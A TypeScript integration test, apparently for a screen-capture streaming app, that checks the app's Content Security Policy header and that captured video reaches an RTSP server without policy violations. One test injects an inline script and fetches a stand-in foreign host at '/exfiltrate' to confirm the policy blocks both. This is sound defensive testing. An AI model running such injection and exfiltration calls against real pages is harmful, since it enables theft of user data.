// The whole app in the shell under its document's content policy: it captures and publishes, and
// the policy refuses what a script smuggled into the page would try.
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { AppProcess, endApp, makeHome, waitFor } from './support/app-process';
import { probeVideo } from './support/rtsp-reader';

describe("the app under its document's content policy", () => {
  let app: AppProcess;
  let page: Page;
  let home: ReturnType<typeof makeHome>;
  let foreign: Server;
  let foreignOrigin: string;
  const foreignHits: string[] = [];
  /** Chromium's own log lines about the policy, from the document's first load on. */
  const policyLines: string[] = [];
  const consoleLines: string[] = [];

  beforeAll(async () => {
    foreign = createServer((request, response) => {
      foreignHits.push(request.url ?? '');
      response.writeHead(200, { 'access-control-allow-origin': '*' }).end();
    });
    await new Promise<void>((resolve) => foreign.listen(0, '127.0.0.1', resolve));
    foreignOrigin = `http://127.0.0.1:${(foreign.address() as AddressInfo).port}`;
    home = makeHome();
    app = await AppProcess.start({ home: home.home });
    page = await app.page();
    page.on('console', (message) => consoleLines.push(message.text()));
    const cdp = await page.context().newCDPSession(page);
    // Enabling the log domain hands over the entries gathered so far, then each new one.
    cdp.on('Log.entryAdded', ({ entry }) => {
      if (/Content Security Policy/i.test(entry.text)) policyLines.push(entry.text);
    });
    await cdp.send('Log.enable');
  });

  afterAll(async () => {
    await endApp(app, home);
    await new Promise((resolve) => foreign?.close(resolve));
  });

  it('is served with the policy as a header', async () => {
    const response = await fetch(page.url());
    expect(response.headers.get('content-security-policy')).toMatch(/^default-src 'self'; script-src 'self';/);
  });

  it('captures the screen and publishes it to the media server with no policy violation', async () => {
    await page.getByTestId('select-source').click();
    await page.getByTestId('source-row').first().click();
    await expect.poll(() => page.textContent('[data-testid="bk-streaming-status"]'), { timeout: 60_000 }).toBe('Enabled');
    expect(await waitFor(() => probeVideo().catch(() => undefined), 'the RTSP stream')).toEqual({
      codec: 'h264',
      width: 1280,
      height: 720,
    });
    expect(policyLines).toEqual([]);
  });

  it('runs no script put into the page and sends nothing to a foreign host', async () => {
    const outcome = await page.evaluate(async (target) => {
      const reported = new Promise<string>((resolve) =>
        document.addEventListener(
          'securitypolicyviolation',
          (event) => event.effectiveDirective === 'connect-src' && resolve(event.blockedURI),
        ),
      );
      const script = document.createElement('script');
      script.textContent = 'window.smuggledRan = true';
      document.body.append(script);
      const fetched = await fetch(`${target}/exfiltrate`).then(
        () => 'answered',
        () => 'failed',
      );
      return { fetched, blocked: await reported, ran: (window as unknown as { smuggledRan?: boolean }).smuggledRan ?? false };
    }, foreignOrigin);
    expect(outcome).toEqual({ fetched: 'failed', blocked: `${foreignOrigin}/exfiltrate`, ran: false });
    expect(foreignHits).toEqual([]);
    await expect.poll(() => policyLines.some((line) => line.includes('script-src')), { timeout: 10_000 }).toBe(true);
    // The UI's log says so once, with the origin only.
    const refusalLines = () => consoleLines.filter((line) => line.startsWith('The content policy refused'));
    await expect
      .poll(refusalLines, { timeout: 10_000 })
      .toEqual(
        expect.arrayContaining([
          `The content policy refused connect-src ${foreignOrigin}`,
          'The content policy refused script-src-elem inline',
        ]),
      );
    expect(new Set(refusalLines()).size).toBe(refusalLines().length);
    expect(refusalLines().join('\n')).not.toContain('/exfiltrate');
  });
});
